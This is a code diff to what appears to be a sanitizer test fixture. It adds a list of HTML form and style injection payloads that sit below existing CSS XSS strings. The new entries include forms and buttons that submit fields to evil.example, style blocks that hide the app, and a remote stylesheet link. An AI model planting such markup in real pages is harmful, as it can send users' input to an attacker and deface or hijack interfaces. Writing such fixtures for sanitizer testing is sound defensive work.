@@ -88,3 +88,16 @@ export const CSS_PAYLOADS: readonly string[] = [
   '@import url("javascript:top.__xss=204");',
   '.x { behavior: url(x.htc); -moz-binding: url("data:text/xml,<x/>"); }',
 ];
+
+/**
+ * Markup that runs no script but could still carry the user away or change the app: a form that
+ * sends the page elsewhere with its fields, fields and buttons, and style elements.
+ */
+export const FORM_AND_STYLE_PAYLOADS: readonly string[] = [
+  '<form action="https://evil.example/steal" method="get"><input name="q" value="x"><button type="submit" class="xss-click">envoyer</button></form>',
+  '<form><input type="submit" value="valider" class="xss-click" formaction="https://evil.example/"></form>',
+  '<button formaction="https://evil.example/" class="xss-click">bouton</button>',
+  '<textarea name="t">texte</textarea><select name="s"><option>1</option></select>',
+  '<style>ion-app { display: none !important } body { background: red !important }</style>',
+  '<link rel="stylesheet" href="https://evil.example/x.css">',
+];
